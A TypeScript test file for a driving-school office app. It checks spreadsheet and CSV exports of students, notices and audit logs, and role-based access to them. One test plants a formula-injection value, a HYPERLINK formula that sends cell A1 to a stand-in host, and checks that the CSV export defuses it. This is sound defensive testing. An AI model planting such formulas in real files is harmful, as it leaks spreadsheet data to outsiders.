import ExcelJS from 'exceljs';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { StudentPage } from '../../src/office/schemas.js';
import { addStaff } from '../../src/school-ops/staff.js';
import { DEMO_COACHES } from '../../src/seed/demo-accounts.js';
import { startTestServer, type TestServer } from './harness.js';
import { OfficeClient } from './office-client.js';

let server: TestServer;
const PASSWORD = 'office-pass-1';

beforeAll(async () => {
  server = await startTestServer();
  const coach = await server.school.db.selectFrom('coaches').select('id').where('name', '=', DEMO_COACHES.field.name).executeTakeFirstOrThrow();
  await addStaff(server.services, { username: 'x-head', name: '管理员', role: 'administrator', coachId: null, password: PASSWORD });
  await addStaff(server.services, { username: 'x-clerk', name: '前台', role: 'office', coachId: null, password: PASSWORD });
  await addStaff(server.services, { username: 'x-coach', name: DEMO_COACHES.field.name, role: 'coach', coachId: coach.id, password: PASSWORD });
});
afterAll(() => server?.close());

async function signedIn(username: string): Promise<OfficeClient> {
  const client = new OfficeClient(server.url);
  expect((await client.login(username, PASSWORD)).status).toBe(200);
  return client;
}

/** Every row of the workbook's first sheet as the texts a spreadsheet shows. */
async function sheetRows(data: Buffer): Promise<string[][]> {
  const workbook = new ExcelJS.Workbook();
  await workbook.xlsx.load(data as unknown as ArrayBuffer);
  const rows: string[][] = [];
  workbook.worksheets[0]?.eachRow((row) => rows.push((row.values as unknown[]).slice(1).map((v) => (v === undefined || v === null ? '' : String(v)))));
  return rows;
}

/** A CSV of ours back into rows: its fields are quoted only when they hold a comma, quote or line break. */
function csvRows(data: Buffer): string[][] {
  const text = data.toString('utf8');
  expect(text.startsWith('\uFEFF')).toBe(true);
  return text
    .slice(1)
    .split('\r\n')
    .filter(Boolean)
    .map((line) => [...line.matchAll(/("(?:[^"]|"")*"|[^,]*)(?:,|$)/g)].map((m) => (m[1] ?? '').replace(/^"|"$/g, '').replaceAll('""', '"')).slice(0, -1));
}

describe('list exports', () => {
  it('writes the students of the page’s filters to an .xlsx that a spreadsheet library reads back in Chinese', async () => {
    const clerk = await signedIn('x-clerk');
    const listed = (await clerk.get<StudentPage>('/students?stage=2&pageSize=200')).body.students;
    const all = (await clerk.get<StudentPage>('/students?pageSize=200')).body.students;
    expect(listed.length).toBeGreaterThan(0);
    expect(listed.length).toBeLessThan(all.length);

    const file = await clerk.download('/students/export?stage=2&format=xlsx');
    expect(file.status).toBe(200);
    expect(file.headers['content-type']).toBe('application/vnd.openxmlformats-officedocument.spreadsheetml.sheet');
    expect(file.headers['content-disposition']).toContain(`filename*=UTF-8''${encodeURIComponent('学员-2026-05-13.xlsx')}`);
    const [headings, ...rows] = await sheetRows(file.body);
    expect(headings).toEqual(['学号', '姓名', '手机号', '身份证号', '报名日期', '科目二教练', '科目三教练', '阶段', '状态']);
    expect(rows.map((r) => [r[0], r[1], r[2], r[7]])).toEqual(listed.map((s) => [s.studentNo, s.name, s.phone, '科目二']));
  });

  it('neutralises a cell a spreadsheet would run as a formula, in the CSV of the notices', async () => {
    const clerk = await signedIn('x-clerk');
    const hostile = '=HYPERLINK("http://x.example/?"&A1,"点这里")';
    expect((await clerk.post('/notices', { audience: { kind: 'all' }, text: hostile })).status).toBe(200);
    const file = await clerk.download('/notices/export?format=csv');
    expect(file.headers['content-type']).toBe('text/csv; charset=utf-8');
    const [headings, ...rows] = csvRows(file.body);
    expect(headings).toEqual(['发送时间', '内容', '发给', '已读']);
    expect(rows.map((r) => r[1])).toContain(`'${hostile}`);
    expect(rows.every((r) => !r.some((cell) => /^[=+\-@]/.test(cell)))).toBe(true);
  });

  it.each([
    ['a coach', 'x-coach', '/audit/export?format=csv', 403],
    ['a coach', 'x-coach', '/ratings/export?format=xlsx', 403],
    ['a coach', 'x-coach', '/notices/export?format=csv', 403],
    ['office staff', 'x-clerk', '/audit/export?format=csv', 403],
    ['an administrator', 'x-head', '/audit/export?format=xlsx', 200],
    ['office staff', 'x-clerk', '/students/export?format=pdf', 400],
  ])('answers %s asking for %s with %i', async (_who, username, path, status) => {
    const client = await signedIn(username);
    expect((await client.download(path)).status).toBe(status);
  });

  it('gives a coach only their own students, as their list does', async () => {
    const coach = await signedIn('x-coach');
    const own = (await coach.get<StudentPage>('/students?pageSize=200')).body.students.map((s) => s.studentNo);
    const [, ...rows] = csvRows((await coach.download('/students/export?format=csv')).body);
    expect(rows.map((r) => r[0])).toEqual(own);
  });
});
